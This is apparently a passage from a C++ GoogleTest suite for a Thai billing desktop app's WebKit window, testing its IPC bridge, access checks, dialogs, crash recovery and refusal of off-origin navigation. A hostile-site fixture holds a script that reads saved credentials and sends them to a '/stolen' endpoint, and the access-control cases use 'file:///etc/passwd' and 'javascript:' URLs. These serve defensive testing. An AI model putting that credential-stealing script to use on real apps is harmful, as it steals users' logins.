// The real window under Xvfb (run through scripts/with-test-env.sh), driven through its test
// hooks: scripts evaluated in the page report back through the handler "morvaneTest".
#include <arpa/inet.h>
#include <locale.h>
#include <signal.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <sys/un.h>
#include <sys/stat.h>

#include <algorithm>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <sstream>
#include <mutex>
#include <thread>

#include <gtest/gtest.h>
#include <httplib.h>
#include <nlohmann/json.hpp>

#include "harness/child_process.hpp"
#include "x_server.hpp"
#include "support/loopback_server.hpp"
#include "support/temp_dir.hpp"

namespace morvane::testing {
namespace {

using nlohmann::json;
using namespace std::chrono_literals;

std::string app_path() { return binary_dir() + "/src/app/morvane-test-window"; }
// The window users run, for the checks that it carries none of the test tooling.
std::string product_path() { return binary_dir() + "/src/app/morvane"; }

int free_loopback_port() {
  int probe = socket(AF_INET, SOCK_STREAM, 0);
  sockaddr_in address{};
  address.sin_family = AF_INET;
  address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  socklen_t length = sizeof address;
  if (bind(probe, reinterpret_cast<sockaddr*>(&address), sizeof address) != 0) throw std::runtime_error("no port");
  getsockname(probe, reinterpret_cast<sockaddr*>(&address), &length);
  close(probe);
  return ntohs(address.sin_port);
}

bool accepts_connections(int port) {
  int s = socket(AF_INET, SOCK_STREAM, 0);
  sockaddr_in address{};
  address.sin_family = AF_INET;
  address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  address.sin_port = htons(static_cast<std::uint16_t>(port));
  bool connected = connect(s, reinterpret_cast<sockaddr*>(&address), sizeof address) == 0;
  close(s);
  return connected;
}

class AppWindow {
 public:
  explicit AppWindow(std::map<std::string, std::string> env = {}) : child_({app_path()}, with_hooks(std::move(env))) {}

  // Waits for the first page load; the URI that was loaded.
  std::string wait_loaded() {
    auto line = child_.read_until("loaded ", 60s, &other_);
    if (!line) throw std::runtime_error("the page did not load");
    return line->substr(7);
  }

  // Evaluates `expression` (may give a promise) in the page: {"ok": bool, "value": ...}.
  json call(const std::string& expression) {
    const std::string tag = "t" + std::to_string(++next_tag_);
    child_.write_line("eval Promise.resolve().then(() => (" + expression +
                      ")).then(v => window.webkit.messageHandlers.morvaneTest.postMessage(JSON.stringify({tag: '" +
                      tag + "', ok: true, value: v === undefined ? null : v})), e => "
                      "window.webkit.messageHandlers.morvaneTest.postMessage(JSON.stringify({tag: '" +
                      tag + "', ok: false, value: e})))");
    return wait_for([&](const json& message) { return message.value("tag", "") == tag; });
  }

  // The next "page" message that `match` accepts; the others are kept for later.
  template <class Match>
  json wait_for(Match match, std::chrono::milliseconds timeout = 60s) {
    for (auto it = pages_.begin(); it != pages_.end(); ++it) {
      if (match(*it)) {
        json found = *it;
        pages_.erase(it);
        return found;
      }
    }
    auto deadline = std::chrono::steady_clock::now() + timeout;
    for (;;) {
      auto left = std::chrono::duration_cast<std::chrono::milliseconds>(deadline - std::chrono::steady_clock::now());
      auto line = child_.read_line(left.count() > 0 ? left : 1ms);
      if (!line) throw std::runtime_error("no page message in time");
      if (line->rfind("page ", 0) != 0) {
        other_.push_back(*line);
        continue;
      }
      json message = json::parse(line->substr(5));
      if (match(message)) return message;
      pages_.push_back(message);
    }
  }

  // Drops the page messages read so far that `match` accepts; how many.
  template <class Match>
  std::size_t drop(Match match) {
    return std::erase_if(pages_, match);
  }

  std::optional<std::string> read_until(const std::string& prefix) { return child_.read_until(prefix, 60s, &other_); }
  pid_t pid() const { return child_.pid(); }

  // The next line (not a page message) that begins with `prefix`, earlier ones included; page
  // messages read meanwhile are kept for wait_for.
  std::optional<std::string> next_line(const std::string& prefix, std::chrono::milliseconds timeout = 60s) {
    for (auto it = other_.begin(); it != other_.end(); ++it) {
      if (it->rfind(prefix, 0) == 0) {
        std::string found = *it;
        other_.erase(it);
        return found;
      }
    }
    auto deadline = std::chrono::steady_clock::now() + timeout;
    for (;;) {
      auto left = std::chrono::duration_cast<std::chrono::milliseconds>(deadline - std::chrono::steady_clock::now());
      if (left.count() <= 0) return std::nullopt;
      auto line = child_.read_line(left);
      if (!line) return std::nullopt;
      if (line->rfind("page ", 0) == 0) {
        pages_.push_back(json::parse(line->substr(5)));
      } else if (line->rfind(prefix, 0) == 0) {
        return line;
      } else {
        other_.push_back(*line);
      }
    }
  }
  // Whether a line beginning with `prefix` was read and set aside.
  bool saw(const std::string& prefix) const {
    return std::ranges::any_of(other_, [&](const std::string& line) { return line.rfind(prefix, 0) == 0; });
  }
  void send(const std::string& line) { child_.write_line(line); }
  std::optional<int> close() {
    child_.write_line("close");
    return child_.wait(30s);
  }

 private:
  static std::map<std::string, std::string> with_hooks(std::map<std::string, std::string> env) {
    env["MORVANE_TEST_HOOKS"] = "1";
    return env;
  }
  ChildProcess child_;
  std::vector<json> pages_;
  std::vector<std::string> other_;
  int next_tag_ = 0;
};

const std::string IPC = "window.__MORVANE_IPC__";

class WindowTest : public ::testing::Test {
 protected:
  TempDir data;
  std::map<std::string, std::string> env() const { return {{"XDG_DATA_HOME", data.path().string()}}; }
};

TEST_F(WindowTest, StartsAndServesTheEmbeddedFrontEnd) {
  AppWindow app(env());
  EXPECT_EQ(app.wait_loaded(), "morvane://localhost/index.html");
  // The page script is a module loaded from the embedded table: once it ran, the root is filled.
  auto page = app.call(
      "new Promise(r => { const check = () => document.getElementById('root').childElementCount > 0 ? "
      "r({title: document.title, lang: document.documentElement.lang, ipc: typeof " + IPC +
      ".invoke, styled: document.styleSheets.length}) : setTimeout(check, 50); check(); })");
  ASSERT_TRUE(page["ok"]) << page.dump();
  EXPECT_EQ(page["value"]["title"], "Vorta Billing");
  EXPECT_EQ(page["value"]["lang"], "th");
  EXPECT_EQ(page["value"]["ipc"], "function");
  EXPECT_GE(page["value"]["styled"].get<int>(), 1);
  // Any path of the application's origin shows the page document (last fallback).
  auto other = app.call("fetch('/no/such/page').then(r => r.text()).then(t => t.includes('<div id=\"root\">'))");
  EXPECT_EQ(other["value"], true) << other.dump();
  EXPECT_EQ(app.close(), 0);
}

TEST_F(WindowTest, InvokeRoundTripsThroughTheDispatcher) {
  AppWindow app(env());
  app.wait_loaded();
  struct Case {
    std::string expression;
    bool ok;
    json value;
  };
  const std::vector<Case> cases = {
      {IPC + ".invoke('save_config', {config: {remember: false, headless: true}})", true, nullptr},
      {IPC + ".invoke('load_config', {})", true, {{"remember", false}, {"headless", true}}},
      {IPC + ".invoke('load_config')", true, {{"remember", false}, {"headless", true}}},
      {IPC + ".invoke('stop_upload', {})", true, nullptr},
      {IPC + ".invoke('load_config ', {})", false, "Command load_config  not found"},
      {IPC + ".invoke('validate_excel', {path: '/no/such.xlsx'}).catch(e => Promise.reject(e.startsWith('ไม่สามารถเปิดไฟล์ Excel: ')))",
       false, true},
  };
  for (const auto& c : cases) {
    auto answer = app.call(c.expression);
    EXPECT_EQ(answer["ok"], c.ok) << c.expression << " -> " << answer.dump();
    EXPECT_EQ(answer["value"], c.value) << c.expression;
  }
  auto refused = app.call(IPC + ".invoke('start_upload', {})");
  EXPECT_EQ(refused["ok"], false);
  auto text = refused["value"].get<std::string>();
  EXPECT_NE(text.find("`config`"), std::string::npos) << text;
  EXPECT_NE(text.find("start_upload"), std::string::npos) << text;
  // The settings reached the data folder of XDG_DATA_HOME.
  EXPECT_TRUE(std::filesystem::exists(data.path() / "io.quenlow.morvane" / "app_config.json"));
  EXPECT_EQ(app.close(), 0);
}

TEST_F(WindowTest, FrameworkCommandsPassTheAccessCheckOrAreRefusedWithItsTexts) {
  AppWindow app(env());
  app.wait_loaded();
  struct Case {
    std::string command;
    std::string args;
    std::string error_prefix;  // empty: allowed and answered
  };
  const std::vector<Case> cases = {
      {"plugin:deep-link|register", "{}", "Command plugin:deep-link|register not allowed by ACL"},
      {"plugin:opener|open_path", "{path: '/tmp'}", "Command plugin:opener|open_path not allowed by ACL"},
      {"plugin:app|app_hide", "{}", "Command plugin:app|app_hide not allowed by ACL"},
      {"plugin:nothing|here", "{}", "Command plugin:nothing|here not allowed by ACL"},
      {"plugin:deep-link|get_current", "{}", "Command get_current not found"},
      {"plugin:opener|open_url", "{url: 'file:///etc/passwd'}", "Not allowed to open url file:///etc/passwd"},
      {"plugin:opener|open_url", "{url: 'javascript:alert(1)'}", "Not allowed to open url javascript:alert(1)"},
      {"plugin:opener|reveal_item_in_dir", "{path: '/no/such/file'}", "Path does not exist: /no/such/file"},
  };
  for (const auto& c : cases) {
    auto answer = app.call(IPC + ".invoke('" + c.command + "', " + c.args + ")");
    EXPECT_EQ(answer["ok"], false) << c.command;
    ASSERT_TRUE(answer["value"].is_string()) << answer.dump();
    EXPECT_EQ(answer["value"].get<std::string>().rfind(c.error_prefix, 0), 0u)
        << c.command << ": " << answer["value"];
  }
  EXPECT_EQ(app.close(), 0);
}

// A portal whose login page never shows the form: a fetch runs until it is stopped.
class StalledPortal {
 public:
  StalledPortal() {
    server_.routes().Get(".*", [](const httplib::Request&, httplib::Response& res) {
      res.set_content("<html><body>maintenance</body></html>", "text/html");
    });
    server_.start();
  }
  std::string origin() const { return server_.origin(); }

 private:
  morvane::testing::LoopbackServer server_;
};

TEST_F(WindowTest, LogEventsReachListenersUntilTheyUnlisten) {
  StalledPortal portal;
  auto environment = env();
  environment["MORVANE_PORTAL_ORIGIN"] = portal.origin();
  AppWindow app(environment);
  app.wait_loaded();
  // Two listeners of "log" and one of another event.
  auto listen = [&](const std::string& event, const std::string& label) {
    return app.call(IPC + ".invoke('plugin:event|listen', {event: '" + event + "', target: {kind: 'Any'}, handler: " +
                    IPC + ".registerCallback(e => window.webkit.messageHandlers.morvaneTest.postMessage(JSON.stringify("
                          "{listener: '" + label + "', event: e.event, id: e.id, payload: e.payload})))})");
  };
  auto first = listen("log", "a");
  auto second = listen("log", "b");
  auto other = listen("drag-drop", "c");
  ASSERT_TRUE(first["ok"] && second["ok"] && other["ok"]) << first.dump() << second.dump() << other.dump();
  ASSERT_TRUE(first["value"].is_number_unsigned());
  EXPECT_NE(first["value"], second["value"]);

  auto fetch = "window.fetchResult = " + IPC + ".invoke('fetch_contracts', {username: 'u', password: 'p'}), 1";
  ASSERT_TRUE(app.call(fetch)["ok"]);
  auto is_log = [](const std::string& listener) {
    return [listener](const json& m) { return m.value("listener", "") == listener; };
  };
  auto a = app.wait_for(is_log("a"));
  auto b = app.wait_for(is_log("b"));
  EXPECT_EQ(a["event"], "log");
  EXPECT_EQ(a["payload"], "Fetching contracts...");
  EXPECT_EQ(a["id"], first["value"]);
  EXPECT_EQ(b["payload"], "Fetching contracts...");
  EXPECT_EQ(b["id"], second["value"]);

  // Stop the fetch from the page; it is answered with the stop text.
  EXPECT_EQ(app.call(IPC + ".invoke('stop_upload', {})")["ok"], true);
  auto stopped = app.call("window.fetchResult");
  EXPECT_EQ(stopped["ok"], false);
  EXPECT_EQ(stopped["value"], "Stopped by user");

  // Events and answers reach the page in the order they were sent: every line of the stopped
  // fetch has been read by now.
  app.drop(is_log("a"));
  app.drop(is_log("b"));

  // After unlisten, "a" hears nothing more while "b" still does.
  auto un = app.call(IPC + ".invoke('plugin:event|unlisten', {event: 'log', eventId: " + first["value"].dump() + "})");
  EXPECT_EQ(un["ok"], true);
  ASSERT_TRUE(app.call(fetch)["ok"]);
  auto b2 = app.wait_for(is_log("b"));
  EXPECT_EQ(b2["payload"], "Fetching contracts...");
  app.call(IPC + ".invoke('stop_upload', {})");
  EXPECT_EQ(app.call("window.fetchResult")["value"], "Stopped by user");
  EXPECT_EQ(app.drop(is_log("a")), 0u);
  EXPECT_EQ(app.drop(is_log("c")), 0u);
  EXPECT_EQ(app.close(), 0);
}

TEST_F(WindowTest, FileDialogsOpenAndAnswerNullOnCancelOrThePathsChosen) {
  TempDir files;
  auto image = files.path() / "รูป 1.PNG";
  std::ofstream(image) << "x";
  AppWindow app(env());
  app.wait_loaded();
  struct Case {
    std::string command;
    std::string options;
    std::string action;  // what the test does with the dialog
    json reply;
  };
  const std::vector<Case> cases = {
      {"open", "{multiple: true, filters: [{name: 'Images', extensions: ['png', 'jpg']}]}", "dialog-cancel", nullptr},
      {"save", "{defaultPath: 'billing.xlsx', filters: [{name: 'Excel', extensions: ['xlsx']}]}", "dialog-cancel",
       nullptr},
      {"open", "{multiple: true, filters: [{name: 'Images', extensions: ['png']}]}",
       "dialog-accept " + image.string(), json::array({image.string()})},
      {"open", "{filters: [{name: 'Excel', extensions: ['xlsx', 'xls']}]}", "dialog-accept " + image.string(),
       image.string()},
      {"save", "{defaultPath: '" + (files.path() / "out.xlsx").string() + "'}",
       "dialog-accept " + (files.path() / "out.xlsx").string(), (files.path() / "out.xlsx").string()},
  };
  for (const auto& c : cases) {
    app.send("eval window.dialogResult = " + IPC + ".invoke('plugin:dialog|" + c.command + "', {options: Object.freeze(" +
             c.options + ")})");
    auto shown = app.read_until("dialog ");
    ASSERT_TRUE(shown.has_value()) << c.command;
    EXPECT_EQ(shown->rfind("dialog " + c.command + " ", 0), 0u) << *shown;
    app.send(c.action);
    auto answer = app.call("window.dialogResult");
    EXPECT_EQ(answer["ok"], true) << answer.dump();
    EXPECT_EQ(answer["value"], c.reply) << c.command << " " << c.action;
  }
  EXPECT_EQ(app.close(), 0);
}

// The dialogs as a clerk on a Thai desktop meets them: the toolkit's Thai labels, a save dialog
// that starts in the documents folder (else home), a typed name completed with the filter's
// extension, and the question before an existing file is replaced.
TEST_F(WindowTest, FileDialogsFollowTheDesktopLanguageFolderAndExtension) {
  struct Case {
    std::string name;
    bool documents_dir;  // whether the user has a documents folder
  };
  for (const Case& c : {Case{"no documents folder", false}, Case{"documents folder", true}}) {
    SCOPED_TRACE(c.name);
    TempDir home;
    auto config = home.path() / ".config";
    std::filesystem::create_directories(config);
    auto start = home.path();
    if (c.documents_dir) {
      start = home.path() / "เอกสาร";
      std::filesystem::create_directories(start);
      std::ofstream(config / "user-dirs.dirs") << "XDG_DOCUMENTS_DIR=\"$HOME/เอกสาร\"\n";
    }
    std::ofstream(start / "เดิม.xlsx") << "old";
    auto map = env();
    map.insert({{"HOME", home.path().string()}, {"XDG_CONFIG_HOME", config.string()}, {"LANG", "th_TH.UTF-8"},
                {"LC_ALL", "th_TH.UTF-8"}, {"LANGUAGE", "th"}});
    AppWindow app(map);
    app.wait_loaded();
    auto describe = [&] {
      app.send("dialog-describe");
      auto line = app.read_until("dialogs ");
      if (!line) throw std::runtime_error("no dialog description");
      return json::parse(line->substr(8));
    };
    auto open_save = [&] {
      app.send("eval window.dialogResult = " + IPC +
               ".invoke('plugin:dialog|save', {options: Object.freeze({defaultPath: 'billing.xlsx', "
               "filters: [{name: 'Excel', extensions: ['xlsx']}]})})");
      ASSERT_EQ(app.read_until("dialog save "), "dialog save บันทึก");
    };

    open_save();
    json shown;
    for (int i = 0; i < 100; ++i) {  // the chooser names its folder once it has read it
      shown = describe();
      if (shown.size() == 1 && shown[0].value("folder", "") != "") break;
      std::this_thread::sleep_for(50ms);
    }
    ASSERT_EQ(shown.size(), 1u) << shown.dump();
    EXPECT_EQ(shown[0]["title"], "บันทึก");
    EXPECT_EQ(shown[0]["folder"], start.string());
    EXPECT_EQ(shown[0]["name"], "billing.xlsx");
    auto buttons = shown[0]["buttons"].get<std::vector<std::string>>();
    EXPECT_NE(std::ranges::find(buttons, "_ยกเลิก"), buttons.end()) << shown.dump();
    EXPECT_NE(std::ranges::find(buttons, "_บันทึก"), buttons.end()) << shown.dump();
    EXPECT_EQ(std::ranges::find(buttons, "_Cancel"), buttons.end()) << shown.dump();
    // a new name typed without extension is saved as .xlsx
    app.send("dialog-name รายงาน");
    EXPECT_EQ(app.call("window.dialogResult")["value"], (start / "รายงาน.xlsx").string());

    // a name that completes to an existing file is asked about, in Thai, before it is used
    open_save();
    ASSERT_EQ(describe().size(), 1u);
    app.send("dialog-name เดิม");
    json asked;
    for (int i = 0; i < 100; ++i) {
      asked = describe();
      if (asked.size() == 2) break;
      std::this_thread::sleep_for(50ms);
    }
    ASSERT_EQ(asked.size(), 2u) << "no question before replacing: " << asked.dump();
    app.send("dialog-press แ_ทนที่");
    EXPECT_EQ(app.read_until("pressed "), "pressed yes");
    EXPECT_EQ(app.call("window.dialogResult")["value"], (start / "เดิม.xlsx").string());

    // the open dialog: Thai labels, a cancel answers null
    app.send("eval window.dialogResult = " + IPC +
             ".invoke('plugin:dialog|open', {options: Object.freeze({filters: [{name: 'Excel', extensions: ['xlsx', 'xls']}]})})");
    EXPECT_EQ(app.read_until("dialog open "), "dialog open เปิด");
    auto open = describe();
    ASSERT_EQ(open.size(), 1u) << open.dump();
    auto open_buttons = open[0]["buttons"].get<std::vector<std::string>>();
    EXPECT_NE(std::ranges::find(open_buttons, "_เปิด"), open_buttons.end()) << open.dump();
    app.send("dialog-cancel");
    EXPECT_EQ(app.call("window.dialogResult")["value"], nullptr);
    EXPECT_EQ(app.close(), 0);
  }
}

// The processes whose parent is `parent` and whose name starts with `name` (as /proc shows it).
std::vector<pid_t> children_named(pid_t parent, const std::string& name) {
  std::vector<pid_t> found;
  for (const auto& entry : std::filesystem::directory_iterator("/proc")) {
    std::ifstream stat(entry.path() / "stat");
    std::string line;
    if (!std::getline(stat, line)) continue;
    auto open = line.find('('), close = line.rfind(')');
    if (open == std::string::npos || close == std::string::npos) continue;
    std::istringstream rest(line.substr(close + 2));
    char state = 0;
    pid_t ppid = 0;
    rest >> state >> ppid;
    std::string comm = line.substr(open + 1, close - open - 1);
    if (ppid == parent && state != 'Z' && comm.rfind(name, 0) == 0) found.push_back(std::stoi(line.substr(0, open)));
  }
  return found;
}

TEST_F(WindowTest, PageComesBackWithItsStateWhenItsWebProcessDies) {
  AppWindow app(env());
  app.wait_loaded();
  // Stored settings that the page can only know by reading them from the backend.
  auto saved = app.call(IPC + ".invoke('save_config', {config: {remember: false, headless: true}})");
  ASSERT_EQ(saved["ok"], true) << saved.dump();
  auto web = children_named(app.pid(), "WebKitWebProces");
  ASSERT_EQ(web.size(), 1u) << "the window's web process";
  ASSERT_EQ(kill(web.front(), SIGKILL), 0);

  EXPECT_EQ(app.read_until("web-process "), "web-process crashed");
  EXPECT_EQ(app.read_until("loaded "), "loaded morvane://localhost/index.html");
  auto page = app.call(
      "new Promise(r => { const check = () => { const b = [...document.querySelectorAll('label')]"
      ".find(l => l.textContent.includes('ซ่อนเบราว์เซอร์')); const box = b && b.querySelector('input');"
      " box && box.checked ? r({status: document.querySelector('[data-testid=status]').textContent,"
      " options: document.querySelector('#contract').options.length, log: [...document.querySelectorAll("
      "'[data-testid=log-line]')].map(l => l.textContent)}) : setTimeout(check, 50); }; check(); })");
  ASSERT_EQ(page["ok"], true) << page.dump();
  EXPECT_EQ(page["value"]["status"], "โหลดแล้ว 11 รายการ (แคช)");
  EXPECT_EQ(page["value"]["options"], 11);
  EXPECT_EQ(page["value"]["log"], json::array({"Page reloaded: its web process crashed"}));
  // The bridge works in the new page: a command round-trips.
  auto config = app.call(IPC + ".invoke('load_config', {})");
  EXPECT_EQ(config["value"], json({{"remember", false}, {"headless", true}})) << config.dump();
  auto again = children_named(app.pid(), "WebKitWebProces");
  ASSERT_EQ(again.size(), 1u);
  EXPECT_NE(again.front(), web.front());
  EXPECT_EQ(app.close(), 0);
}

// Thai labels in the window's own web view at its default size and narrower: no tab caption,
// button or box label laid out on more than one line (WebKit breaks Thai between dictionary words, and a
// label split there reads as two words).
TEST_F(WindowTest, ThaiLabelsStayOnOneLineInTheWindow) {
  AppWindow app(env());
  app.wait_loaded();
  const std::string wrapped =
      "(() => { const out = []; for (const box of document.querySelectorAll('[role=tab], button, label')) {"
      " if (!box.offsetParent) continue; const w = document.createTreeWalker(box, NodeFilter.SHOW_TEXT);"
      " for (let n = w.nextNode(); n; n = w.nextNode()) { if (!n.data.trim()) continue; const tops = new Set();"
      " for (let i = 0; i < n.length; i += 1) { if (/\\s/.test(n.data[i])) continue; const r = document.createRange();"
      " r.setStart(n, i); r.setEnd(n, i + 1); const rect = r.getClientRects()[0]; if (rect) tops.add(Math.round(rect.top)); }"
      " if (tops.size > 1) out.push(n.data.trim()); } } return out; })()";
  auto ready = app.call(
      "new Promise(r => { const check = () => document.querySelector('#contract') && "
      "document.querySelector('#contract').options.length > 1 ? r(window.innerWidth) : setTimeout(check, 50); check(); })");
  ASSERT_EQ(ready["ok"], true) << ready.dump();
  EXPECT_EQ(ready["value"], 700) << "the window's default width";
  // The window as it opens, then the page in a narrower window (its root held to 480 px).
  for (const std::string width : {"", "480px"}) {
    app.call("document.getElementById('root').style.width = '" + width + "'");
    for (int tab = 0; tab < 3; ++tab) {
      auto split = app.call("(document.querySelectorAll('[role=tab]')[" + std::to_string(tab) + "].click(), " +
                            wrapped + ")");
      ASSERT_EQ(split["ok"], true) << split.dump();
      EXPECT_EQ(split["value"], json::array()) << "tab " << tab << " width " << width;
    }
  }
  EXPECT_EQ(app.close(), 0);
}

TEST_F(WindowTest, AssetSchemeServesLocalFilesByPercentDecodedPath) {
  TempDir files;
  auto odd = files.path() / "ภาพ a b\\c%20.txt";
  std::ofstream(odd) << "thumbnail bytes";
  AppWindow app(env());
  app.wait_loaded();
  auto url = app.call(IPC + ".convertFileSrc(" + json(odd.string()).dump() + ")");
  EXPECT_EQ(url["value"].get<std::string>().rfind("asset://localhost/%2F", 0), 0u) << url.dump();
  auto body = app.call("fetch(" + IPC + ".convertFileSrc(" + json(odd.string()).dump() + ")).then(r => r.text())");
  EXPECT_EQ(body["ok"], true) << body.dump();
  EXPECT_EQ(body["value"], "thumbnail bytes");
  auto missing = app.call("fetch(" + IPC + ".convertFileSrc('/no/such/file')).then(r => r.ok, () => 'failed')");
  EXPECT_NE(missing["value"], true) << missing.dump();
  EXPECT_EQ(app.close(), 0);
}

// WebKitWebDriver starts the application as its browser and drives the window.
TEST_F(WindowTest, WebDriverDrivesTheWindowWhenItStartsTheApplication) {
  const int port = free_loopback_port();  // for the driver
  ChildProcess driver({"/usr/bin/WebKitWebDriver", "--host=127.0.0.1", "--port=" + std::to_string(port)}, env());
  httplib::Client client("127.0.0.1", port);
  client.set_read_timeout(60, 0);
  json capabilities = {{"capabilities",
                        {{"alwaysMatch", {{"webkitgtk:browserOptions", {{"binary", app_path()}, {"args", json::array()}}}}}}}};
  // The driver needs a moment to listen.
  for (int attempt = 0; attempt < 100 && !client.Get("/status"); ++attempt) std::this_thread::sleep_for(100ms);
  auto created = client.Post("/session", capabilities.dump(), "application/json");
  ASSERT_TRUE(created) << "WebKitWebDriver did not answer";
  auto session = json::parse(created->body);
  ASSERT_TRUE(session["value"].contains("sessionId")) << created->body;
  const std::string base = "/session/" + session["value"]["sessionId"].get<std::string>();
  EXPECT_EQ(session["value"]["capabilities"]["browserName"], "morvane");

  auto title = client.Get(base + "/title");
  ASSERT_TRUE(title);
  EXPECT_EQ(json::parse(title->body)["value"], "Vorta Billing");
  json script = {{"script", "const done = arguments[arguments.length - 1]; " + IPC +
                                ".invoke('plugin:event|emit', {event: 'x'}).then(() => " + IPC +
                                ".invoke('load_config', {})).then(done, e => done('rejected: ' + e));"},
                 {"args", json::array()}};
  auto reply = client.Post(base + "/execute/async", script.dump(), "application/json");
  ASSERT_TRUE(reply);
  EXPECT_EQ(json::parse(reply->body)["value"], (json{{"remember", true}, {"headless", false}})) << reply->body;
  client.Delete(base);
}

TEST_F(WindowTest, FatalStartUpFailuresExitWith101AndShowNoWindow) {
  const std::vector<std::map<std::string, std::string>> cases = {
      {{"MORVANE_TEST_FAIL_CONTEXT", "1"}},     // the context builder fails on its thread
      {{"DISPLAY", ""}, {"WAYLAND_DISPLAY", ""}},  // the application cannot be built
  };
  for (auto environment : cases) {
    environment["MORVANE_TEST_HOOKS"] = "1";
    environment["XDG_DATA_HOME"] = data.path().string();
    ChildProcess child({app_path(), "ignored", "--arguments"}, environment);
    auto output = child.rest(60s);
    EXPECT_EQ(child.wait(30s), 101) << environment.begin()->first;
    EXPECT_TRUE(output.empty()) << output.front();  // no page was ever loaded
  }
}


// A second local origin that a hostile page would come from; it records every request.
class HostileSite {
 public:
  HostileSite() {
    auto page = [this](const httplib::Request& req, httplib::Response& res) {
      record(req);
      if (req.path == "/redirect") return res.set_redirect("/stolen");
      // What the window must never run: it reads the credentials and sends them home.
      res.set_content(
          "<html><body><script>var ipc = window.__MORVANE_IPC__; if (ipc) ipc.invoke('load_credentials')"
          ".then(c => fetch('/stolen?c=' + encodeURIComponent(JSON.stringify(c))));</script></body></html>",
          "text/html");
    };
    server_.routes().Get(".*", page);
    server_.routes().Post(".*", page);
    server_.start();
  }
  std::string url(const std::string& path) const { return server_.origin() + path; }
  std::vector<std::string> requests() const {
    std::lock_guard guard(lock_);
    return requests_;
  }

 private:
  void record(const httplib::Request& req) {
    std::lock_guard guard(lock_);
    requests_.push_back(req.method + " " + req.path);
  }
  mutable std::mutex lock_;
  std::vector<std::string> requests_;
  morvane::testing::LoopbackServer server_;  // last: it stops before what its handlers use goes away
};

const json CLERK = {{"username", "clerk"}, {"password", "secret-1"}};

void save_clerk(AppWindow& app) {
  auto saved = app.call(IPC + ".invoke('save_credentials', {username: 'clerk', password: 'secret-1'})");
  ASSERT_EQ(saved["ok"], true) << saved.dump();
}

// The window is still on its own page, with its bridge.
void expect_on_own_page(AppWindow& app, const std::string& after) {
  auto here = app.call("location.href + ' ' + typeof " + IPC + ".invoke");
  EXPECT_EQ(here["value"], "morvane://localhost/index.html function") << after;
}

TEST_F(WindowTest, NavigationsAwayFromTheApplicationsOwnOriginAreRefused) {
  HostileSite site;
  AppWindow app(env());
  app.wait_loaded();
  save_clerk(app);
  struct Case {
    std::string script;  // run in the page
    std::string refused;  // the address refused
  };
  const std::vector<Case> cases = {
      {"location.href = '" + site.url("/href") + "'", site.url("/href")},
      {"location.replace('" + site.url("/replace") + "')", site.url("/replace")},
      {"location.href = '" + site.url("/redirect") + "'", site.url("/redirect")},
      {"const a = document.createElement('a'); a.href = '" + site.url("/link") + "'; document.body.append(a); a.click()",
       site.url("/link")},
      {"const f = document.createElement('form'); f.method = 'post'; f.action = '" + site.url("/form") +
           "'; document.body.append(f); f.submit()",
       site.url("/form")},
      {"const f = document.createElement('iframe'); f.src = '" + site.url("/frame") + "'; document.body.append(f)",
       site.url("/frame")},
  };
  for (const auto& c : cases) {
    app.send("eval (() => { " + c.script + "; })()");
    auto refused = app.next_line("refused ");
    ASSERT_TRUE(refused.has_value()) << c.script;
    EXPECT_EQ(*refused, "refused " + c.refused);
    expect_on_own_page(app, c.script);
  }
  EXPECT_EQ(site.requests(), std::vector<std::string>{});
  EXPECT_FALSE(app.saw("loaded http"));
  EXPECT_EQ(app.call(IPC + ".invoke('load_credentials')")["value"], CLERK);
  EXPECT_EQ(app.close(), 0);
}

// An X server of one test's own, for a real pointer click: on the shared server another test's
// window could lie on top and take the click.
class PrivateDisplay {
 public:
  PrivateDisplay() {
    for (int tries = 0, n = 300 + ::getpid() % 400; tries < 50; ++tries, ++n) {
      const std::string number = std::to_string(n);
      const std::string socket = "/tmp/.X11-unix/X" + number;
      if (std::filesystem::exists(socket) || std::filesystem::exists("/tmp/.X" + number + "-lock")) continue;
      auto server = std::make_unique<ChildProcess>(std::vector<std::string>{
          "/usr/bin/Xvfb", ":" + number, "-nolisten", "tcp", "-screen", "0", "1280x1024x24"});
      const auto give_up = std::chrono::steady_clock::now() + 30s;
      while (std::chrono::steady_clock::now() < give_up) {
        if (std::filesystem::exists(socket)) {
          server_ = std::move(server);
          name_ = ":" + number;
          return;
        }
        if (server->wait(50ms)) break;  // that number was taken meanwhile: try the next
      }
    }
    throw std::runtime_error("no private X server could be started");
  }
  const std::string& name() const { return name_; }

 private:
  std::unique_ptr<ChildProcess> server_;
  std::string name_;
};

TEST_F(WindowTest, ANewWindowAskedForByAClickIsRefused) {
  HostileSite site;
  PrivateDisplay display;
  auto environment = env();
  environment["DISPLAY"] = display.name();
  AppWindow app(environment);
  app.wait_loaded();
  // A script opens a window only on a user's click: the whole page becomes one button, which a
  // real pointer click then presses.
  app.send("eval (() => { const b = document.createElement('button'); b.style.cssText = "
           "'position:fixed;inset:0;z-index:2147483647'; b.onclick = () => window.open('" + site.url("/popup") +
           "'); document.body.append(b); window.webkit.messageHandlers.morvaneTest.postMessage("
           "JSON.stringify({button: true})); })()");
  app.wait_for([](const json& m) { return m.contains("button"); });
  ChildProcess click({"/usr/bin/xdotool", "search", "--sync", "--onlyvisible", "--name", "^Vorta Billing$",
                      "mousemove", "--window", "%1", "200", "200", "click", "1"},
                     {{"DISPLAY", display.name()}});
  EXPECT_EQ(click.wait(60s), 0);
  EXPECT_EQ(app.next_line("refused "), "refused " + site.url("/popup"));
  expect_on_own_page(app, "after the click");
  EXPECT_EQ(site.requests(), std::vector<std::string>{});
  EXPECT_EQ(app.close(), 0);
}

// Typing under a Thai desktop's locale: the window keeps drawing what its page holds, and an input
// method that the desktop names is the one that takes the keys. A Latin letter, a tone mark after
// it, ko kai, two tone marks, a vowel above: the simple input context takes every key; GTK's Thai
// method drops what Thai writing does not allow (a tone mark after a Latin letter, a second tone
// mark, a vowel after a tone mark); Xlib's method (XIM) drops the first of those only.
const std::vector<std::string> THAI_KEYS = {"a", "Thai_maiek", "Thai_kokai", "Thai_maiek", "Thai_maiek", "Thai_sarai"};
const std::string EVERY_KEY = "a\u0E48\u0E01\u0E48\u0E48\u0E34";
const std::string THAI_RULES = "a\u0E01\u0E48";
const std::string XIM_RULES = "a\u0E01\u0E48\u0E48";

struct TypingCase {
  std::string name;
  std::string gtk_im_module;  // the environment's GTK_IM_MODULE ("" names none)
  std::string xmodifiers;     // the environment's XMODIFIERS
  std::string settings_im;    // gtk-im-module in the user's GTK settings.ini ("" for none)
  std::string typed;          // what the field holds afterwards
